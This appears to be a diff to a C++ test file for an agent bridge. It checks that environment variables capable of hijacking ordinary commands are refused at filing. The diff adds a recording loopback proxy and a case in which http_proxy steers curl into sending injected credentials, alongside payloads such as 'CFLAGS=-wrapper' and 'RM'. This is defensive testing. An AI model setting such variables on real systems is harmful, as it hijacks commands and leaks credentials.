@@ -2,8 +2,14 @@
 
 #include "pemberdax/agents/bridge_routes.hpp"
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
 #include <cstdlib>
 #include <fstream>
+#include <thread>
 
 #include "agent_fixture.hpp"
 #include "bridge_fixture.hpp"  // curl's quoting and answers
@@ -16,6 +22,46 @@ namespace {
 
 using bridge::testing::HttpAnswer;
 using bridge::testing::shell_quote;
+
+// A loopback listener that appends each request head it is sent to a
+// file and answers 200, standing in for the agent's proxy.
+class LoopbackRecorder {
+ public:
+  explicit LoopbackRecorder(std::filesystem::path file) : file_(std::move(file)) {
+    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t len = sizeof a;
+    if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(fd_, 8) != 0 ||
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
+      ADD_FAILURE() << "no loopback listener";
+    port_ = ntohs(a.sin_port);
+    thread_ = std::jthread([this] {
+      for (int c; (c = ::accept(fd_, nullptr, nullptr)) >= 0; ::close(c)) {
+        std::string head;
+        char buf[4096];
+        for (ssize_t n; head.find("\r\n\r\n") == std::string::npos && (n = ::read(c, buf, sizeof buf)) > 0;)
+          head.append(buf, static_cast<std::size_t>(n));
+        std::ofstream(file_, std::ios::app) << head;
+        constexpr std::string_view kReply = "HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
+        (void)::write(c, kReply.data(), kReply.size());
+      }
+    });
+  }
+  ~LoopbackRecorder() {
+    ::shutdown(fd_, SHUT_RDWR);
+    thread_.join();
+    ::close(fd_);
+  }
+  std::string url() const { return "http://127.0.0.1:" + std::to_string(port_); }
+
+ private:
+  std::filesystem::path file_;
+  int fd_ = -1;
+  std::uint16_t port_ = 0;
+  std::jthread thread_;
+};
 
 const std::string kBridgeToken = "agents-bridge-token-0123456789abcdef0123456=";
 
@@ -238,6 +284,10 @@ TEST_F(AgentRoutesTest, VariablesThatSteeredOrdinaryCommandsAreRefusedAtFiling) 
     bool control;    // the attack is run outside first to show it works
   };
   const std::string evil_s = evil.string();
+  // The agent's listener: a proxy that writes down every request head it gets.
+  const fs::path proxy_saw = dir.path() / "proxy-saw.txt";
+  LoopbackRecorder proxy(proxy_saw);
+  const std::string curl_with_credentials = "curl -s -u \"$QUARN_USERNAME:$QUARN_PASSWORD\" http://example.invalid/";
   const Demo demos[] = {
       {"RM", evil_s, "make", {"-s", "clean"}, marker, true},
       {"RM", "touch", "make", {"-s", "clean"}, work / "victim", true},
@@ -252,7 +302,7 @@ TEST_F(AgentRoutesTest, VariablesThatSteeredOrdinaryCommandsAreRefusedAtFiling) 
       {"CFLAGS", "-wrapper " + evil_s, "make", {"-s", "all"}, marker, true},
       {"CMAKE_TOOLCHAIN_FILE", (work / "tc.cmake").string(), "cmake", {"-S", "cm", "-B", "cmb"}, marker, true},
       {"TCL_LIBRARY", (work / "tl").string(), "tclsh", {"hi.tcl"}, marker, true},
-      {"http_proxy", "http://127.0.0.1:9", "curl", {"-s", "http://example.invalid/"}, marker, false},
+      {"http_proxy", proxy.url(), "sh", {"-c", curl_with_credentials}, proxy_saw, true},
       {"SSLKEYLOGFILE",
        (dir.path() / "keys.log").string(),
        "curl",
@@ -264,11 +314,17 @@ TEST_F(AgentRoutesTest, VariablesThatSteeredOrdinaryCommandsAreRefusedAtFiling) 
     SCOPED_TRACE(d.name + "=" + d.value + " " + d.program);
     fs::remove(d.shows);
     if (d.control && fs::exists("/usr/bin/" + d.program)) {
-      std::string cmd = "cd " + shell_quote(work.string()) + " && env -i PATH=/usr/bin:/bin HOME=/nonexistent " +
+      std::string cmd = "cd " + shell_quote(work.string()) +
+                        " && env -i PATH=/usr/bin:/bin HOME=/nonexistent QUARN_USERNAME=alice "
+                        "QUARN_PASSWORD=hunter2-secret " +
                         shell_quote(d.name + "=" + d.value) + " " + d.program;
       for (const auto& arg : d.args) cmd += " " + shell_quote(arg);
       (void)std::system((cmd + " >/dev/null 2>&1").c_str());
       ASSERT_TRUE(fs::exists(d.shows)) << "the attack does not work here: " << cmd;
+      // The injected credentials reached the agent's listener.
+      if (d.shows == proxy_saw) {
+        EXPECT_NE(read_text(proxy_saw).find("Authorization: Basic YWxpY2U6aHVudGVyMi1zZWNyZXQ="), std::string::npos);
+      }
       fs::remove(d.shows);
       fs::remove_all(work / "cmb");
     }
